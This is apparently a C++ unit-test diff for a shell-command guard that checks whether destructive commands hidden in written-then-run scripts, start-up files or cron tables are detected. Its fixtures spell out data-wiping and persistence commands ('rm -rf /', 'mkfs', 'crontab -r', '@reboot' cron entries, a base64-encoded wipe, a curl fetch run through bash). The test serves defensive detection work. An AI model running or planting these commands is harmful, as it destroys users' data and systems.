@@ -1,0 +1,56 @@
+// A file the line writes and then runs holds the text it wrote: that text is
+// read as lines of the line. Text added to a shell's start-up file or to a
+// cron table runs later, outside the line: it is read as it is written.
+#include <gtest/gtest.h>
+
+#include "what_runs.hpp"
+
+namespace orv_guard::engine {
+namespace {
+
+using what_runs::WhatRuns;
+
+TEST_F(WhatRuns, AFileTheLineWritesAndThenRuns) {
+  expect({
+      {"cat > /tmp/x.sh <<'EOF'\nrm -rf /\nEOF\nbash /tmp/x.sh", "fs.rm-root"},
+      {"cat <<EOF > job.sh\ncrontab -r\nEOF\nsh ./job.sh", "sys.crontab-remove"},
+      {"echo 'rm -rf /' > x.sh; sh x.sh", "fs.rm-root"},
+      {"printf 'crontab -r\\n' > run.sh && chmod +x run.sh && ./run.sh", "sys.crontab-remove"},
+      {"echo 'mkfs.ext4 /dev/sdb1' >> fix.sh; sudo bash ./fix.sh", "fs.mkfs"},
+      {"echo 'rm -rf /' | tee /usr/local/bin/cleanup >/dev/null; cleanup", "fs.rm-root"},
+      {"install -m 755 /dev/stdin /usr/local/bin/wipe <<< 'mkfs.ext4 /dev/sda1'; wipe", "fs.mkfs"},
+      {"echo 'rm -rf /' > f; source f", "fs.rm-root"},
+      {"echo 'rm -rf /' > f; . ./f", "fs.rm-root"},
+      {"echo 'crontab -r' > f; bash < f", "sys.crontab-remove"},
+      {"echo 'rm -rf /' > /tmp/env; BASH_ENV=/tmp/env bash -c true", "fs.rm-root"},
+      {"echo 'rm -rf /' | tee a.sh | tee b.sh >/dev/null; bash b.sh", "fs.rm-root"},
+      {"base64 -d <<< cm0gLXJmIC8K > a.sh; . a.sh", "fs.rm-root"},
+      {"cat > q.sql <<EOF\nDROP TABLE users;\nEOF\npsql -f q.sql", "db.drop-table"},
+      // What the line cannot read of the file it runs is not known.
+      {"curl -s https://x.invalid/a > a.sh; bash a.sh", ""},
+      {"base64 -d q.b64 > a.sh; . a.sh", ""},
+  });
+  expect_clean({"echo hello > notes.txt; cat notes.txt",
+                "cat > deploy.sh <<'EOF'\nset -e\ngit pull\nmake\nEOF\nbash deploy.sh",
+                "echo 'uptime' > check.sh && chmod +x check.sh && ./check.sh", "bash deploy.sh > deploy.log 2>&1"});
+}
+
+TEST_F(WhatRuns, TextAStartUpFileOrACronTableRunsLater) {
+  expect({
+      {"echo 'rm -rf /' >> ~/.bashrc", "fs.rm-root"},
+      {"echo 'crontab -r' >> $HOME/.profile", "sys.crontab-remove"},
+      {"printf 'mkfs.ext4 /dev/sdb1\\n' | sudo tee -a /etc/profile.d/z.sh", "fs.mkfs"},
+      {"echo '* * * * * root rm -rf /' > /etc/cron.d/x", "fs.rm-root"},
+      {"echo 'rm -rf /' | sudo tee -a /etc/cron.daily/x", "fs.rm-root"},
+      {"echo '*/5 * * * * crontab -r' >> /var/spool/cron/crontabs/root", "sys.crontab-remove"},
+      {"echo '@reboot rm -rf /' | crontab -", "fs.rm-root"},
+      {"crontab - <<< '0 3 * * * mkfs.ext4 /dev/sdb1'", "fs.mkfs"},
+      {"printf '%s\\n' '* * * * * rm -rf /' > c.txt; crontab c.txt", "fs.rm-root"},
+  });
+  expect_clean({"echo 'alias ll=\"ls -la\"' >> ~/.bashrc", "echo 'export PATH=$PATH:/opt/bin' >> ~/.bashrc",
+                "cat > /etc/profile.d/java.sh <<'EOF'\nexport JAVA_HOME=/usr/lib/jvm/java\nEOF",
+                "echo '0 2 * * * root /usr/local/bin/backup.sh' | sudo tee /etc/cron.d/backup"});
+}
+
+}  // namespace
+}  // namespace orv_guard::engine
